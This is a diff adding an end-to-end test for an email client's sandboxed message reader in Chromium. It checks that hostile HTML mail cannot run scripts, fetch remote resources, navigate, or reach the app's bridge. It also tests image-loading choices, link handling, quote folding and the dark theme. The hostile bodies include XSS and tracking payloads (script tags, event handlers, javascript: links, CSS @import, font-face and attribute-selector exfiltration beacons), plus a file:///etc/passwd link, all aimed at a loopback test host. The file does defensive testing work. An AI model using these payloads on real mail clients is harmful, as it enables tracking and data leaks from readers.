@@ -1,0 +1,337 @@
+import * as http from 'node:http';
+import type { AddressInfo } from 'node:net';
+import * as path from 'node:path';
+import { dovecotUnavailableReason } from '@mivra/email/testing/dovecot-server';
+import { ALICE, startMailWorld, type MailWorld } from '@mivra/email/testing/mail-world';
+import type { IpcMessageContext } from '@mivra/platform';
+import { MemorySecureStorage } from '@mivra/platform/memory';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { RecipeServerStandIn } from '../recipes/auto-recipe.fixture';
+import { makeTempDir } from '../testing/capture-logger';
+import { buildMainPages, chromiumPath, keepPicture, startAppInChromium } from '../testing/app-in-chromium.fixture';
+
+type App = Awaited<ReturnType<typeof startAppInChromium>>;
+
+const skipReason = chromiumPath ? dovecotUnavailableReason() : 'no Chromium on this machine';
+if (skipReason) console.warn(`reading mail in Chromium skipped: ${skipReason}`);
+
+/** A host on loopback that stands for the outside world: it counts every request it gets. */
+class RemoteHost {
+  readonly hits = new Map<string, number>();
+  private server = http.createServer((req, res) => {
+    const name = (req.url ?? '/').split('?')[0]!;
+    this.hits.set(name, (this.hits.get(name) ?? 0) + 1);
+    // A 1×1 transparent GIF for every address.
+    res.writeHead(200, { 'content-type': 'image/gif', 'cache-control': 'no-store' });
+    res.end(Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64'));
+  });
+  base = '';
+  async start() {
+    await new Promise<void>((resolve) => this.server.listen(0, '127.0.0.1', resolve));
+    this.base = `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
+  }
+  total(): number {
+    return [...this.hits.values()].reduce((a, b) => a + b, 0);
+  }
+  stop() {
+    return new Promise<void>((resolve) => this.server.close(() => resolve()));
+  }
+}
+
+/**
+ * Chromium keeps pages of the application's scheme from loopback addresses; the test's remote host
+ * stands for the outside world, so the view's session may reach it as it would a public host.
+ */
+async function reachRemoteHost(app: App, serviceId: string): Promise<void> {
+  const origin = (await app.evaluateInService(serviceId, 'location.origin')) as string;
+  const contexts = (app.platform.contexts as unknown as { contexts: Map<string, Promise<{ grantPermissions(p: string[], o: { origin: string }): Promise<void> }>> }).contexts;
+  let granted = 0;
+  for (const [partition, context] of contexts) {
+    if (!partition.includes(serviceId)) continue;
+    await (await context).grantPermissions(['local-network-access'], { origin });
+    granted++;
+  }
+  if (granted === 0) throw new Error(`no session of service ${serviceId} among ${[...contexts.keys()].join(', ')}`);
+}
+
+const LONG = 'This paragraph is long enough to be worth reading before any quote.';
+
+/** Each body opens with a line of text, so that its frame has something to measure. */
+function hostileBodies(r: string): Array<[string, string]> {
+  return ([] as Array<[string, string]>).concat([
+    ['script', `<p>${LONG}</p><script>new Image().src="${r}/script"</script>`],
+    ['on attributes', `<p onclick="fetch('${r}/on')">${LONG}</p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="fetch('${r}/onerror')">`],
+    ['svg onload', `<svg onload="fetch('${r}/svg')"><circle r="4"/></svg>`],
+    ['iframe', `<iframe src="${r}/iframe"></iframe>`],
+    ['object', `<object data="${r}/object"></object><embed src="${r}/embed">`],
+    ['form', `<form action="${r}/form" method="post"><input name="q" value="1"><button id="go">Go</button></form>`],
+    ['meta refresh', `<meta http-equiv="refresh" content="0;url=${r}/refresh"><p>${LONG}</p>`],
+    ['base href', `<base href="${r}/base/"><img src="relative.png"><a id="rel" href="page.html">rel</a>`],
+    ['script links', `<a id="js" href="javascript:fetch('${r}/js')">js</a> <a id="data" href="data:text/html,<img src=${r}/data>">data</a> <a id="vb" href="vbscript:x">vb</a>`],
+    ['css attribute', `<div style="background:url(${r}/css-attr)">${LONG}</div>`],
+    ['css block', `<style>body{background-image:url("${r}/css-block")}</style><p>${LONG}</p>`],
+    ['import', `<style>@import url(${r}/import.css);</style><p>${LONG}</p>`],
+    ['font face', `<style>@font-face{font-family:Leak;src:url(${r}/font.woff)}p{font-family:Leak}</style><p>${LONG}</p>`],
+    ['attribute selector', `<style>a[href^="https://bank"]{background:url(${r}/exfil)}</style><a href="https://bank.example/">bank</a>`],
+    ['srcset', `<img srcset="${r}/srcset-1 1x, ${r}/srcset-2 2x">`],
+    ['background attribute', `<table background="${r}/table-bg"><tr><td background="${r}/td-bg">${LONG}</td></tr></table>`],
+    ['picture', `<picture><source srcset="${r}/picture-source"><img src="${r}/picture-img"></picture>`],
+    ['pixel', `<p>${LONG}</p><img src="${r}/pixel.gif?id=7" width="1" height="1">`],
+    ['upper-case IMG', `<IMG SRC="${r}/upper">`],
+  ]).map(([name, html]) => [name, `<p>Dear reader, ${name}.</p>${html}`]);
+}
+
+describe.skipIf(skipReason !== null)('reading mail in Chromium on the real core', () => {
+  let tmp: ReturnType<typeof makeTempDir>;
+  let pagesDir: string;
+  let mail: MailWorld;
+  const api = new RecipeServerStandIn();
+  const remote = new RemoteHost();
+
+  beforeAll(async () => {
+    tmp = makeTempDir('mivra-email-reading-');
+    await api.start();
+    await remote.start();
+    pagesDir = await buildMainPages(path.join(tmp.dir, 'pages'), { apiUrl: api.base, cdnUrl: api.base });
+    mail = await startMailWorld();
+    const now = Date.now();
+    let minute = 200;
+    const at = () => new Date(now - minute-- * 60_000);
+    for (const [name, html] of hostileBodies(remote.base)) await mail.deliver(ALICE, { subject: `Hostile ${name}`, date: at(), html });
+    await mail.deliver(ALICE, { subject: 'Newsletter', from: 'news@shop.example', date: at(), html: `<p>${LONG}</p><img src="${remote.base}/newsletter.gif">` });
+    await mail.deliver(ALICE, { subject: 'Another sender', from: 'other@shop.example', date: at(), html: `<p>${LONG}</p><img src="${remote.base}/other.gif">` });
+    await mail.deliver(ALICE, { subject: 'Plain note', date: at(), text: 'Just text, see https://example.com/a, (and more).' });
+    await mail.deliver(ALICE, {
+      subject: 'Links',
+      date: at(),
+      html: [
+        `<p>${LONG}</p>`,
+        '<a id="web" href="https://example.com/welcome">web</a>',
+        `<a id="loop" href="${remote.base}/loopback-link">loop</a>`,
+        '<a id="ftp" href="ftp://files.example.com/x">ftp</a>',
+        '<a id="file" href="file:///etc/passwd">file</a>',
+        '<a id="mailto" href="mailto:ann@example.com?to=bob@example.com&cc=c@example.com,,d@example.com&subject=Hi+there">mail</a>',
+      ].join(' '),
+    });
+    for (const [subject, html] of [
+      ['Fold 60', `<div style="height:60px">${LONG}</div><div class="gmail_quote">quoted reply</div>`],
+      ['Fold 61', `<div style="height:61px">${LONG}</div><div class="gmail_quote">quoted reply</div>`],
+      ['Fold 29', `<div style="height:100px">${'a'.repeat(29)}</div><div class="gmail_quote">quoted reply</div>`],
+      ['Fold 30', `<div style="height:100px">${'a'.repeat(30)}</div><div class="gmail_quote">quoted reply</div>`],
+      ['Fold signature', `<div style="height:100px">${LONG}</div><div>-- <br>Ann Example</div>`],
+    ]) {
+      await mail.deliver(ALICE, { subject: subject!, date: at(), html: html! });
+    }
+  }, 240_000);
+
+  afterAll(async () => {
+    await mail?.stop();
+    await remote.stop();
+    await api.stop();
+    tmp?.cleanup();
+  });
+
+  it('renders hostile mail in a frame where nothing runs, fetches or navigates; images, links and folds follow the reader', async () => {
+    const userDataDir = path.join(tmp.dir, 'user-data');
+    const secureStorage = new MemorySecureStorage();
+    let app: App = await startAppInChromium({ userDataDir, pagesDir, api, secureStorage, state: { onboardingCompleted: true }, width: 1400, height: 900 });
+    let serviceId = '';
+    // Every bridge request the core receives, with the frame it came from.
+    const calls: Array<{ channel: string; frame: string | undefined; args: unknown[] }> = [];
+    const record = (target: App) => {
+      const ipc = target.platform.ipc as unknown as { request(context: IpcMessageContext, channel: string, args: unknown[], toPage?: unknown): Promise<unknown> };
+      const original = ipc.request.bind(ipc);
+      ipc.request = (context, channel, args, toPage) => {
+        calls.push({ channel, frame: context.senderFrame?.url, args });
+        return original(context, channel, args, toPage as never);
+      };
+    };
+    record(app);
+    const inService = (code: string) => app.evaluateInService(serviceId, code);
+    const waitInService = <T = unknown>(code: string, ms?: number) => app.waitInService<T>(serviceId, code, ms);
+    const frameExpr = `document.querySelector('[data-testid="email-message-frame"]')`;
+    const open = async (subject: string) => {
+      await waitInService(
+        // The list draws only the rows in view: it is scrolled until the row shows.
+        `(() => {
+          const row = [...document.querySelectorAll('[data-thread-key]')].find((r) => r.querySelector('[data-field="subject"]').textContent.trim() === ${JSON.stringify(subject)});
+          if (row) { row.click(); return true; }
+          const list = document.querySelector('[data-testid="email-message-list"]');
+          if (list) list.scrollTop = list.scrollTop + list.clientHeight >= list.scrollHeight - 1 ? 0 : list.scrollTop + 300;
+          return false;
+        })()`,
+        30_000,
+      );
+      await waitInService(`document.querySelector('[data-testid="email-detail-subject"]')?.textContent === ${JSON.stringify(subject)}`);
+      // The frame has loaded and committed its first height.
+      try {
+        await waitInService(`(() => { const f = ${frameExpr}; return !!f && f.style.height !== '300px' && !!f.contentDocument?.body?.childNodes.length; })()`);
+      } catch (error) {
+        const seen = await inService(`(() => { const f = ${frameExpr}; if (!f) return 'no frame: ' + document.querySelector('[data-testid="email-detail"]')?.innerHTML.slice(0, 800); let d; try { d = f.contentDocument; } catch (e) { d = 'throws ' + e; } return JSON.stringify({ h: f.style.height, src: f.srcdoc.slice(0, 300), doc: d === null ? 'null' : typeof d === 'string' ? d : d.readyState + ' ' + d.URL + ' ' + d.body?.innerHTML.slice(0, 200) }); })()`);
+        throw new Error(`${subject}: ${String(seen)}`, { cause: error });
+      }
+    };
+    const inFrame = (code: string) => inService(`(() => { const doc = ${frameExpr}.contentDocument; const win = ${frameExpr}.contentWindow; return ${code}; })()`);
+    const settle = () => new Promise((resolve) => setTimeout(resolve, 400));
+
+    try {
+      await app.waitInPage(`!!document.querySelector('[data-sidebar-buttons] button') && !document.querySelector('[data-boot-screen]')`, 30_000);
+      await app.waitInPage(`(() => { const b = document.querySelector('[data-sidebar-buttons] button'); b?.click(); return !!b; })()`);
+      await app.waitInPage(`(() => { const b = document.querySelector('[data-built-in="email"]'); b?.click(); return !!b; })()`);
+      serviceId = await app.waitInPage<string>(`(/^#\\/settings\\/services\\/([0-9a-f-]{36})$/.exec(location.hash) || [])[1]`);
+      await app.waitInPage(`document.getElementById('service-name')?.value === 'Mivra Mail'`);
+      await app.waitInPage(`(() => { const b = document.querySelector('button[type="submit"][form="service-edit-form"]'); b?.click(); return !!b; })()`);
+      await app.waitInPage(`(() => { const t = document.querySelector('[data-tab-id]'); t?.click(); return !!t; })()`);
+      await waitInService(`!!document.querySelector('[data-testid="email-empty-state"]')`, 30_000);
+      await reachRemoteHost(app, serviceId);
+      const added = (await inService(`window.mivraAPI.emailAddImapAccount(${JSON.stringify(serviceId)}, ${JSON.stringify(mail.setupFor(ALICE))})`)) as { success: boolean };
+      expect(added.success).toBe(true);
+      await waitInService(`document.querySelector('[data-testid="email-status-count"]')?.textContent.trim() === '28 e-mails'`, 60_000);
+
+      // Hostile bodies: nothing reaches the remote host, no frame sends the core anything, the frame stays where it is.
+      const mainFrameUrl = (await inService('location.href')) as string;
+      for (const [name] of hostileBodies(remote.base)) {
+        await open(`Hostile ${name}`);
+        for (const id of ['js', 'data', 'vb', 'rel', 'go']) await inFrame(`doc.getElementById('${id}')?.click() ?? true`);
+        await settle();
+        expect({ name, hits: remote.total(), at: await inFrame('win.location.href') }).toEqual({ name, hits: 0, at: 'about:srcdoc' });
+      }
+      expect(calls.filter((c) => c.frame !== undefined && !c.frame.startsWith('mivra://'))).toEqual([]);
+      expect(calls.filter((c) => c.channel === 'open-external-link')).toEqual([]);
+      expect(await inFrame(`[typeof win.mivraAPI, doc.body.querySelectorAll('script, iframe, object, embed, form, meta, base, link').length]`)).toEqual(['undefined', 0]);
+      await keepPicture(app.servicePage(serviceId)!, 'email-reading-hostile.png');
+
+      // Inside the frame the driver finds no bridge, and a request made there with the page's binding gets no answer.
+      const frames = await app.servicePage(serviceId)!.getAllFrames();
+      const messageFrame = frames.find((f) => f.url === 'about:srcdoc')!;
+      expect(messageFrame).toBeDefined();
+      const before = calls.length;
+      expect(
+        await messageFrame.executeJavaScript(`(async () => {
+          const names = Object.keys(window).filter((k) => k.startsWith('__mivra_'));
+          for (const n of names) { try { await window[n](JSON.stringify({ k: 'r', c: 'email-accounts-list', a: [] })); } catch {} }
+          return typeof window.mivraAPI;
+        })()`),
+      ).toBe('undefined');
+      await settle();
+      expect(calls.slice(before).filter((c) => c.frame === 'about:srcdoc')).toEqual([]);
+
+      // The images notice: load once fetches the pixel once; collapsing and expanding blocks again.
+      await open('Hostile pixel');
+      expect(await inService(`!!document.querySelector('[data-testid="email-images-notice"]')`)).toBe(true);
+      await inService(`document.querySelector('[data-testid="email-load-images"]').click()`);
+      await waitInService(`!document.querySelector('[data-testid="email-images-notice"]')`);
+      await waitInService(`${frameExpr}.contentDocument.querySelector('img[src*="pixel.gif"]')?.complete === true`);
+      await settle();
+      expect(remote.hits.get('/pixel.gif')).toBe(1);
+      await inService(`document.querySelector('[data-expanded="true"] [data-field="date"]').click()`);
+      await waitInService(`!${frameExpr}`);
+      await inService(`document.querySelector('[data-expanded="false"] [data-field="date"]').click()`);
+      await waitInService(`!!document.querySelector('[data-testid="email-images-notice"]') && !!${frameExpr}`);
+      await settle();
+      expect(remote.hits.get('/pixel.gif')).toBe(1);
+
+      // Always for this sender: that sender's mail opens with images, another's not.
+      await open('Newsletter');
+      await inService(`document.querySelector('[data-testid="email-images-always-sender"]').click()`);
+      await waitInService(`!document.querySelector('[data-testid="email-images-notice"]')`);
+      await waitInService(`${frameExpr}.contentDocument.querySelector('img')?.complete === true`);
+      await settle();
+      expect(remote.hits.get('/newsletter.gif')).toBe(1);
+      await open('Another sender');
+      await settle();
+      expect([await inService(`!!document.querySelector('[data-testid="email-images-notice"]')`), remote.hits.get('/other.gif')]).toEqual([true, undefined]);
+
+      // Links: a web address opens one external-link window in the service's session; loopback nothing;
+      // other schemes the invalid-link toast; mailto the composer of the account with the parsed draft.
+      await open('Links');
+      const linkCalls = () => calls.filter((c) => c.channel === 'open-external-link');
+      await inFrame(`doc.getElementById('web').click()`);
+      await waitInService(`true`);
+      await settle();
+      expect(linkCalls().map((c) => c.args)).toEqual([['https://example.com/welcome', serviceId]]);
+      await inFrame(`doc.getElementById('loop').click()`);
+      await settle();
+      expect(linkCalls()).toHaveLength(1);
+      for (const id of ['ftp', 'file']) {
+        await inService(`document.querySelectorAll('[data-toast-id]').forEach((t) => t.remove()) ?? true`);
+        await inFrame(`doc.getElementById('${id}').click()`);
+        await waitInService(`[...document.querySelectorAll('[data-toast-type]')].some((t) => t.textContent.includes('This link cannot be opened.'))`);
+      }
+      await inFrame(`doc.getElementById('mailto').click()`);
+      const draft = JSON.parse(await waitInService<string>(`document.querySelector('[data-testid="email-new-draft"]')?.dataset.draft`));
+      expect(draft).toEqual({
+        to: [{ email: 'ann@example.com' }, { email: 'bob@example.com' }],
+        cc: [{ email: 'c@example.com' }, { email: 'd@example.com' }],
+        bcc: [],
+        subject: 'Hi there',
+        body: '',
+      });
+      expect(await inService(`document.querySelector('[data-testid="email-new-draft"]').dataset.account`)).toMatch(/.+/);
+      expect(await inFrame('win.location.href')).toBe('about:srcdoc');
+
+      // Folding: at 61 px with 30 characters above, not at 60 px or 29 characters; the "-- " delimiter folds too.
+      const folded = {} as Record<string, boolean>;
+      for (const subject of ['Fold 60', 'Fold 61', 'Fold 29', 'Fold 30', 'Fold signature']) {
+        await open(subject);
+        folded[subject] = (await inFrame(`!!doc.querySelector('.mivra-fold-content')`)) as boolean;
+      }
+      expect(folded).toEqual({ 'Fold 60': false, 'Fold 61': true, 'Fold 29': false, 'Fold 30': true, 'Fold signature': true });
+      // The open one toggles by click, Enter and Space; the frame's height follows its content.
+      const state = () => inFrame(`[doc.querySelector('.mivra-fold-toggle').textContent, doc.querySelector('.mivra-fold-content').style.maxHeight]`);
+      const height = () => inService(`[parseInt(${frameExpr}.style.height), Math.ceil(${frameExpr}.contentDocument.body.getBoundingClientRect().height)]`) as Promise<[number, number]>;
+      expect(await state()).toEqual(['…', '100px']);
+      const closed = await height();
+      expect(closed[0]).toBe(closed[1] + 2);
+      await inFrame(`doc.querySelector('.mivra-fold-toggle').click()`);
+      expect(await state()).toEqual(['▲', '']);
+      await waitInService(`parseInt(${frameExpr}.style.height) > ${closed[0]}`);
+      const key = (k: string) => inFrame(`doc.querySelector('.mivra-fold-toggle').dispatchEvent(new win.KeyboardEvent('keydown', { key: '${k}', bubbles: true, cancelable: true }))`);
+      await key('Enter');
+      expect(await state()).toEqual(['…', '100px']);
+      await key(' ');
+      expect(await state()).toEqual(['▲', '']);
+      await key('x');
+      expect(await state()).toEqual(['▲', '']);
+
+      // A shortcut pressed in the frame reaches the page's window.
+      await inService(`(() => { window.__keys = []; window.addEventListener('keydown', (e) => window.__keys.push(e.key + (e.ctrlKey ? '+ctrl' : ''))); return true; })()`);
+      await inFrame(`doc.body.dispatchEvent(new win.KeyboardEvent('keydown', { key: 'j', bubbles: true })) && doc.body.dispatchEvent(new win.KeyboardEvent('keydown', { key: 'k', ctrlKey: true, bubbles: true }))`);
+      expect(await inService('window.__keys')).toEqual(['j', 'k+ctrl']);
+      await keepPicture(app.servicePage(serviceId)!, 'email-reading-folded.png');
+
+      // In the dark theme an HTML message keeps dark text on white; a plain one takes light text on the page's background.
+      app.platform.nativeTheme.setThemeSource('dark');
+      await waitInService(`matchMedia('(prefers-color-scheme: dark)').matches`);
+      const colours = () => inFrame(`[getComputedStyle(doc.body).color, getComputedStyle(doc.documentElement).backgroundColor]`);
+      await open('Links');
+      expect(await colours()).toEqual(['rgb(26, 26, 26)', 'rgb(255, 255, 255)']);
+      await open('Plain note');
+      expect(await colours()).toEqual(['rgb(229, 231, 235)', 'rgba(0, 0, 0, 0)']);
+      expect(await inFrame(`[...doc.querySelectorAll('pre a')].map((a) => a.getAttribute('href'))`)).toEqual(['https://example.com/a,']);
+      await keepPicture(app.servicePage(serviceId)!, 'email-reading-dark.png');
+      app.platform.nativeTheme.setThemeSource('light');
+    } finally {
+      await app.stop();
+    }
+
+    // After a restart the sender's choice still holds, and only for that sender.
+    const hitsBefore = remote.hits.get('/newsletter.gif') ?? 0;
+    app = await startAppInChromium({ userDataDir, pagesDir, api, secureStorage, width: 1400, height: 900 });
+    record(app);
+    try {
+      await app.waitInPage(`(() => { const t = document.querySelector('[data-tab-id]'); if (!t || document.querySelector('[data-boot-screen]')) return false; t.click(); return true; })()`, 30_000);
+      await waitInService(`document.querySelectorAll('[data-thread-key]').length > 4`, 30_000);
+      await reachRemoteHost(app, serviceId);
+      await open('Newsletter');
+      await waitInService(`!document.querySelector('[data-testid="email-images-notice"]') && ${frameExpr}.contentDocument.querySelector('img')?.complete === true`);
+      await settle();
+      expect(remote.hits.get('/newsletter.gif')).toBe(hitsBefore + 1);
+      await open('Another sender');
+      await settle();
+      expect([await inService(`!!document.querySelector('[data-testid="email-images-notice"]')`), remote.hits.get('/other.gif')]).toEqual([true, undefined]);
+    } finally {
+      await app.stop();
+    }
+  }, 300_000);
+});
